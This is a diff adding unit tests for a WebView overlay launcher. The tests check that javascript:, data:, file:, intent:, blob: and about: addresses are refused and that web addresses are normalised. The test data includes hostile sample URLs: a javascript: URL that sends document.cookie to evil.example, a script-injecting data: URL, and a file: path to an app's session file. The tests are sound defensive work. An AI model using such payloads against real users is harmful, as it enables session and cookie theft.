@@ -95,6 +95,29 @@ describe('launching the overlay view', () => {
     expect(s.views.cookies.all.map((c) => c.name)).toEqual(cleared ? [] : ['kept']);
   });
 
+  it.each([
+    ['javascript:fetch("https://evil.example/"+document.cookie)', 'javascript:'],
+    ['data:text/html,<script>alert(1)</script>', 'data:'],
+    ['file:///data/data/app/shared_prefs/session.xml', 'file:'],
+    ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'intent:'],
+    ['blob:https://personal-h5.kelzor.com/0d3f', 'blob:'],
+    ['about:blank', 'about:'],
+  ])('the address %s never reaches the engine', async (url, scheme) => {
+    const s = scene({ url });
+    await open(s);
+    expect(s.views.views).toEqual([]);
+    expect(s.logs.map((l) => l.text)).toContain(`[WebView] open refused, reason=badScheme, scheme=${scheme}`);
+  });
+
+  it.each([
+    ['http://personal-h5.kelzor.com/a', 'http://personal-h5.kelzor.com/a'],
+    ['HTTPS://Personal-H5.kelzor.com/a', 'https://personal-h5.kelzor.com/a'],
+  ])('the web address %s opens as %s', async (url, opened) => {
+    const s = scene({ url });
+    await open(s);
+    expect(s.views.views[0]!.options.url).toBe(opened);
+  });
+
   it('an address off the allowlist opens without any channel', async () => {
     const s = scene({ url: 'https://other.example.test/page' });
     await open(s);
